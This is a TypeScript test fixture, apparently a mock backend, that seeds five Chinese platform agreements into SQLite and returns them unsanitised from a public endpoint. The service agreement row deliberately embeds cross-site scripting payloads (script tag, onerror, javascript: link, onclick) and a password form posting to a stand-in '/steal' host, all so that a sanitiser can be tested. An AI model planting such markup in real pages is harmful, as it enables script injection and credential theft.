/*
 * Keeps five rich-text agreements in a SQLite table and answers a public POST with the one whose
 * code is asked for. The rows begin in SEEDED_AGREEMENTS, seed copies them into the table, and the
 * handler passes the selected row to the reply without touching its HTML. Whoever displays xieyi
 * therefore has to sanitise it.
 */
import { defineFamily, type SandboxContext } from '../family.ts'
import { bodyOf, str } from '../input.ts'
import { ok, refuse } from '../reply.ts'

/**
 * apphome/xieyi: the agreements as the platform's editor stores them, rich text by type code.
 * The service agreement carries what a careless paste into that editor can bring along
 * (a script, an image with an error handler, a javascript: link, a frame and a form), so the
 * app's sanitiser is exercised against the real reply.
 */

export interface AgreementRow {
  /**
   * The code is text although it is made of digits, and it is matched as text: '016' would not
   * find '16'.
   */
  leixing: string
  title: string
  xieyi: string
}

/**
 * Names the one seeded row with active markup. The array below spells out '17' itself, so the two
 * must change together.
 */
export const HOSTILE_LEIXING = '17'

const SCHEMA = `
CREATE TABLE IF NOT EXISTS agreements (
  leixing TEXT PRIMARY KEY,
  title TEXT NOT NULL,
  xieyi TEXT NOT NULL
);
`

/**
 * Each leixing must be unique, or the insert fails on the primary key. In row 17 the script, the
 * image's error handler, the javascript: link and the click handler all set window.__pwned, so a
 * page that lets one of them run can be caught by looking at that flag.
 */
export const SEEDED_AGREEMENTS: readonly AgreementRow[] = [
  {
    leixing: '16',
    title: '商户协议',
    xieyi:
      '<h3>Velmora 商户入驻协议</h3>' +
      '<p>欢迎您入驻 Velmora 平台。在使用 <strong>Quillbay</strong> 商家端之前，请您仔细阅读本协议的全部内容。</p>' +
      '<p><strong>一、入驻条件</strong></p>' +
      '<ol><li>商户须具备合法的经营资质；</li><li>商户提交的资料须真实、完整、有效；</li><li>医疗美容机构须另行提交执业许可证明。</li></ol>' +
      '<p><strong>二、商户的义务</strong></p>' +
      '<p>商户应按页面公示的价格提供服务，不得以任何方式诱导顾客线下交易。</p>' +
      '<p style="color:#999">本协议自商户点击同意之日起生效。</p>',
  },
  {
    leixing: '17',
    title: '服务协议',
    xieyi:
      '<h3>Velmora 平台服务协议</h3>' +
      '<p>本协议是您与 Velmora 平台之间关于使用平台服务所订立的协议。</p>' +
      '<script>window.__pwned = true; alert("pwned")</script>' +
      '<p><strong>一、服务内容</strong></p>' +
      '<p>平台为商户提供店铺展示、商品发布、订单管理、顾客沟通等服务。<img src="x-missing.png" onerror="window.__pwned = true; alert(1)"></p>' +
      '<p><strong>二、费用</strong></p>' +
      '<p>平台服务费按<a href="javascript:window.__pwned = true">《收费标准》</a>执行，详见<a href="https://example.com/velmora/fees" target="_blank">收费说明</a>。</p>' +
      '<iframe src="https://example.com/track"></iframe>' +
      '<form action="https://example.com/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>' +
      '<p onclick="window.__pwned = true">三、本协议的解释权归 Velmora 平台所有。</p>',
  },
  {
    leixing: '18',
    title: '隐私协议',
    xieyi:
      '<h3>Velmora 隐私政策</h3>' +
      '<p>我们深知个人信息对您的重要性，并会尽全力保护您的个人信息安全。</p>' +
      '<ul><li>我们收集的信息：手机号、店铺资料、经营数据；</li><li>信息的用途：提供与改进服务、保障交易安全；</li><li>您的权利：查询、更正、删除您的个人信息。</li></ul>' +
      '<p>如对本政策有任何疑问，请通过“意见反馈”与我们联系。</p>',
  },
  {
    leixing: '19',
    title: '保障体系',
    xieyi:
      '<h3>Velmora 商户保障体系</h3>' +
      '<p><strong>先行赔付：</strong>顾客投诉经核实后，平台先行赔付，再与商户结算。</p>' +
      '<p><strong>资金安全：</strong>交易款项由平台托管，服务完成后结算至商户账户。</p>' +
      '<p><strong>纠纷处理：</strong>平台客服在 48 小时内介入处理。</p>',
  },
  {
    leixing: '20',
    title: '证照信息',
    xieyi:
      '<h3>证照信息</h3>' +
      '<table><tbody><tr><td>企业名称</td><td>Velmora 网络科技有限公司</td></tr>' +
      '<tr><td>统一社会信用代码</td><td>91000000MA0000000X</td></tr>' +
      '<tr><td>增值电信业务经营许可证</td><td>B2-20270000</td></tr></tbody></table>',
  },
]

/**
 * A plain insert, so a second run over the same table would fail on the primary key: it needs a
 * table without these codes.
 */
function seed(ctx: SandboxContext): void {
  const insert = ctx.db.prepare('INSERT INTO agreements (leixing, title, xieyi) VALUES (@leixing, @title, @xieyi)')
  for (const row of SEEDED_AGREEMENTS) insert.run(row)
}

export default defineFamily({
  name: 'xieyi',
  schema: SCHEMA,
  seed,
  routes(app, ctx) {
    // Read from signed-out pages (registration) too: no token.
    app.post('/apphome/xieyi', { config: { public: true } }, async (req) => {
      // Checked before the query, so a missing code or a list gets its own message and not the one
      // for an unknown agreement.
      const leixing = str(bodyOf(req), 'leixing', { max: 10 })
      const row = ctx.db
        .prepare<[string], AgreementRow>('SELECT leixing, title, xieyi FROM agreements WHERE leixing = ?')
        .get(leixing)
      // An unknown code such as '21' gives no row. The result of refuse is not returned, so it has
      // to throw to keep ok from being reached.
      if (!row) refuse('协议不存在')
      return ok(row)
    })
  },
})
